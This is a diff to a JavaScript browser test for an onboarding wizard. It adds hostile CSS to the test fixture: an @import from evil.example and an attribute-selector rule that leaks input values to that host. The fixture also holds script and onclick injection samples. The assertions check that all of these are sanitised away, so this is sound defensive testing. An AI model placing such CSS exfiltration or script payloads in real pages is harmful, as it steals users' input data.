@@ -123,7 +123,9 @@ export function pageTests2(env, open) {
     ];
     const firstRun = (s) => {
       s.onboarding = { is_first_run: true, config: {
-        install: { slides: ['<p>slide 1</p>', '<p>slide 2<script>window.__pwned=2</script></p>'], interval: 400, css: '.ob-box{outline:1px solid red}' },
+        install: { slides: ['<p>slide 1</p>', '<p>slide 2<script>window.__pwned=2</script></p>'], interval: 400,
+          css: '@import "https://evil.example/a.css";.ob-box{outline:1px solid red}' },
+        promotions: { css: 'input[value^="a"]{background:url(https://evil.example/?a)}' },
         onboarding: { steps, default_base_url: 'https://relay.example/v1' },
         announcement: '<p onclick="x()">News</p>' } };
     };
@@ -140,7 +142,7 @@ export function pageTests2(env, open) {
         pwned: window.__pwned === undefined ? null : window.__pwned,
       }));
       assert.deepEqual(start, { sidebar: 'none', dots: '123456', button: 'Start <now>', announcement: '<p>News</p>',
-        style: '.ob-box{outline:1px solid red}', pwned: null });
+        style: '.ob-box{outline:1px solid red}\ninput[value^="a"]{background:none}', pwned: null });
       await page.waitForFunction(() => document.querySelectorAll('.ob-slide')[1].classList.contains('active'), null, { timeout: 3000 });
       await shot(page, 'wizard-welcome');
       await page.click('[data-act="ob-start"]');
